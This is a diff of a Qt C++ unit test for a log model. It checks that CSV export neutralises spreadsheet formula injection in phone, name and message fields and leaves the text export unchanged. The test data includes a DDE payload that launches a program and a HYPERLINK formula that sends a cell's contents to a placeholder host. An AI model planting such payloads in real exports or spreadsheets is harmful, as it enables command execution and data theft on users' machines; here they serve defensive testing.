@@ -469,6 +469,7 @@ void TestLogModel::profileSwitchKeepsEachProfilesEntries()
     QCOMPARE(model.rowCount(), rowsOfA + 1); // and the load entry of coming back
 }
 
+// Quotes and commas survive a CSV reader; the address, no number, is marked as text.
 void TestLogModel::csvExportParsesWithPython()
 {
     PIRUNLogListModel model(*database);
@@ -497,9 +498,9 @@ void TestLogModel::csvExportParsesWithPython()
              (QVariantList{"TIME", "TYPE", "PHONE", "NAME", "MESSAGE"}));
     const QString time = baseTime.toString(QStringLiteral("yyyy-MM-dd HH:mm:ss"));
     QCOMPARE(rows[1].toArray().toVariantList(),
-             (QVariantList{time, "alert", "+7\"9,0", "Ш \"Север\", 2", "Авария, линия \"1\"", ""}));
+             (QVariantList{time, "alert", "'+7\"9,0", "Ш \"Север\", 2", "Авария, линия \"1\"", ""}));
     QCOMPARE(rows[2].toArray().toVariantList(),
-             (QVariantList{time, "alert", "+7\"9,0", "Ш \"Север\", 2", "second", ""}));
+             (QVariantList{time, "alert", "'+7\"9,0", "Ш \"Север\", 2", "second", ""}));
 }
 
 void TestLogModel::textExportIsExact()
@@ -555,17 +556,33 @@ void TestLogModel::unwritableFileFails()
     QVERIFY(!model.saveToFile(QUrl(), 1));
 }
 
-// Names and messages a spreadsheet would evaluate get a leading apostrophe in CSV; phones,
-// times, numbers and the text export stay as they are.
+// Addresses, names and messages a spreadsheet would evaluate get a leading apostrophe in CSV;
+// real phone numbers, times, numbers and the text export stay as they are.
 void TestLogModel::csvMarksFormulasAsText()
 {
     PIRUNLogListModel model(*database);
     emptyLog(model);
-    const QList<QPair<QString, QString>> entries{{"=cmd|' /C calc'!A0", "+CMGS: 1"}, {"@SUM(A1)", "-1"},
-                                                 {"\tTab", "\rReturn"},   {"-5", "- dash"},
-                                                 {"Шкаф", "=1+1"}};
-    for (const auto &[name, message] : entries) {
-        model.logMessage(QStringLiteral("info"), QStringLiteral("+79001234567"), name, message);
+    struct Entry
+    {
+        QString phone, name, message;
+        QByteArray expected;  // the phone, name and message fields
+    };
+    const QList<Entry> entries{
+        {"+79001234567", "=cmd|' /C calc'!A0", "+CMGS: 1", "\"+79001234567\", \"'=cmd|' /C calc'!A0\", \"'+CMGS: 1\","},
+        {"+79001234567", "@SUM(A1)", "-1", "\"+79001234567\", \"'@SUM(A1)\", \"-1\","},
+        {"+79001234567", "\tTab", "\rReturn", "\"+79001234567\", \"'\tTab\", \"'\rReturn\","},
+        {"+79001234567", "-5", "- dash", "\"+79001234567\", \"-5\", \"'- dash\","},
+        {"+79001234567", "Шкаф", "=1+1", "\"+79001234567\", \"Шкаф\", \"'=1+1\","},
+        {"=HYPERLINK(\"http://x/\"&B2,\"x\")", "A", "m",
+         "\"'=HYPERLINK(\"\"http://x/\"\"&B2,\"\"x\"\")\", \"A\", \"m\","},
+        {"@1", "A", "m", "\"'@1\", \"A\", \"m\","},
+        {"\t115", "A", "m", "\"'\t115\", \"A\", \"m\","},
+        {"\r115", "A", "m", "\"'\r115\", \"A\", \"m\","},
+        {"+7 900 1", "A", "m", "\"'+7 900 1\", \"A\", \"m\","},
+        {"-1+2", "A", "m", "\"'-1+2\", \"A\", \"m\","},
+        {"115", "A", "m", "\"115\", \"A\", \"m\","}};
+    for (const Entry &entry : entries) {
+        model.logMessage(QStringLiteral("info"), entry.phone, entry.name, entry.message);
         clock->advance(2000);
     }
     flush(model);
@@ -575,18 +592,18 @@ void TestLogModel::csvMarksFormulasAsText()
     QFile file(path);
     QVERIFY(file.open(QIODevice::ReadOnly));
     const QList<QByteArray> lines = file.readAll().split('\n');
-    QCOMPARE(lines.size(), 6);
-    const QList<QByteArray> expected{"\"'=cmd|' /C calc'!A0\", \"'+CMGS: 1\",", "\"'@SUM(A1)\", \"-1\",",
-                                     "\"'\tTab\", \"'\rReturn\",", "\"-5\", \"'- dash\",", "\"Шкаф\", \"'=1+1\","};
-    for (int i = 0; i < expected.size(); ++i) {
-        QVERIFY2(lines.at(i + 1).contains(", \"info\", \"+79001234567\", " + expected.at(i)), lines.at(i + 1).constData());
+    QCOMPARE(lines.size(), entries.size() + 1);
+    for (int i = 0; i < entries.size(); ++i) {
+        QVERIFY2(lines.at(i + 1).contains(", \"info\", " + entries.at(i).expected), lines.at(i + 1).constData());
         QVERIFY(lines.at(i + 1).startsWith("\"2026-"));
     }
     const QString textPath = dir.filePath(QStringLiteral("log.txt"));
     QVERIFY(model.saveToFile(QUrl::fromLocalFile(textPath), 1));
     QFile text(textPath);
     QVERIFY(text.open(QIODevice::ReadOnly));
-    QVERIFY(text.readAll().contains("[+79001234567 | =cmd|' /C calc'!A0]: +CMGS: 1"));
+    const QByteArray plain = text.readAll();
+    QVERIFY(plain.contains("[+79001234567 | =cmd|' /C calc'!A0]: +CMGS: 1"));
+    QVERIFY(plain.contains("[=HYPERLINK(\"http://x/\"&B2,\"x\") | A]: m"));
 }
 
 // A write the disk refuses leaves the old file as it was, says so in the log and returns false.
